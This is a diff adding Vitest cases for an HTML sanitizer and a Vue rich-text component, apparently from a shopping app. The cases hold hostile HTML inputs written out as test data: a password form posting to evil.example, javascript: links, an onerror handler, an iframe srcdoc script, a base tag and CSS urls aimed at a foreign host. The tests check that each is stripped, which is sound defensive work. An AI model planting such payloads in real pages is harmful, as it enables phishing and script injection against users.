@@ -1,6 +1,7 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest'
 import { mount } from '@vue/test-utils'
+import { getCurrentPages, navigateTo } from '@/platform/container'
 import { sanitizeHtml } from './richText'
 import RichText from './richText.vue'
 
@@ -22,7 +23,62 @@ describe('sanitizeHtml', () => {
       '<ul><li>一</li></ul><table><tbody><tr><td>格</td></tr></tbody></table>' +
       '<a href="https://example.com/a">链接</a>' +
       '<img src="https://img.example.com/p/1.jpg" style="max-width:100%;height:auto;display:block;" alt="图">'
+    expect(sanitizeHtml(html)).toBe(html.replace('">链接', '" rel="noopener noreferrer">链接'))
+  })
+
+  // What a hostile shop description tries: take the page over, fake a sign-in, leave the app.
+  it.each([
+    [
+      'a password form posting to a foreign host',
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
+      '登录',
+    ],
+    ['a page-wide style sheet', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
+    [
+      'a fixed full-screen overlay',
+      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">盖</div>',
+      '<div style="inset: 0; background: rgb(255, 255, 255);">盖</div>',
+    ],
+    [
+      'a frame with its own document',
+      '<iframe srcdoc="<script>parent.x=1</script>"></iframe><p>y</p>',
+      '<p>y</p>',
+    ],
+    ['a script link inside svg', '<svg><a xlink:href="javascript:alert(1)"><text>t</text></a></svg>', ''],
+    ['a picture that runs code when it fails', '<img src=x onerror="window.__pwned=1">', '<img src="x">'],
+    ['a script link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
+    ['a base address for the page', '<base href="https://evil.example/"><p>z</p>', '<p>z</p>'],
+    [
+      'a link that is no web address',
+      '<a href="/pages/prod/prod?prodid=1">站内</a><a href="tel:110">电话</a>',
+      '<a>站内</a><a>电话</a>',
+    ],
+    [
+      'a link that would open by itself',
+      '<a href="https://ok.example/a" target="_top" ping="https://evil.example">ok</a>',
+      '<a href="https://ok.example/a" rel="noopener noreferrer">ok</a>',
+    ],
+    [
+      'a background fetched from a foreign host',
+      '<p style="background-image:url(https://evil.example/t.png);color:red">bg</p>',
+      '<p style="color: red;">bg</p>',
+    ],
+    [
+      'a style the parser cannot read but that names url(',
+      '<p style="background:u\\72l(https://evil.example/t.png)">e</p>',
+      '<p>e</p>',
+    ],
+  ])('takes out %s', (_, html, safe) => {
+    expect(sanitizeHtml(html)).toBe(safe)
+  })
+
+  it('keeps a table with coloured, aligned text and a background from the picture host', () => {
+    const html =
+      '<table><tbody><tr><td style="color:#f00;text-align:center"><font color="blue">红</font></td></tr></tbody></table>'
     expect(sanitizeHtml(html)).toBe(html)
+    expect(sanitizeHtml('<p style="background-image:url(/static/demo/a.png)">own</p>')).toContain(
+      'url(&quot;/static/demo/a.png&quot;)',
+    )
   })
 
   it.each([null, undefined, ''])('gives "" for %s', (v) => {
@@ -38,5 +94,26 @@ describe('richText', () => {
     expect(w.html()).toContain('<p>描述</p>')
     expect(w.find('img').attributes()).toEqual({ src: 'x.png' })
     expect(w.find('script').exists()).toBe(false)
+  })
+
+  it('opens a web link in the web view, over the page, and never takes the app itself elsewhere', async () => {
+    await navigateTo({ url: '/pages/terms-page/terms-page?sts=serviceTerms' })
+    const w = mount(RichText, {
+      props: { nodes: '<p><a href="https://news.example/a?b=1&c=2"><b>新闻</b></a><a>无址</a></p>' },
+      attachTo: document.body,
+    })
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
+    w.find('a:not([href])').element.dispatchEvent(click)
+    expect(click.defaultPrevented).toBe(true)
+    expect(getCurrentPages()).toHaveLength(1)
+    const tap = new MouseEvent('click', { bubbles: true, cancelable: true })
+    w.find('b').element.dispatchEvent(tap)
+    expect(tap.defaultPrevented).toBe(true)
+    const pages = getCurrentPages()
+    expect(pages.map((p) => p.route)).toEqual([
+      'pages/terms-page/terms-page',
+      'package-qizhen/pages/webview/index',
+    ])
+    expect(decodeURIComponent(pages[1].options.url)).toBe('https://news.example/a?b=1&c=2')
   })
 })
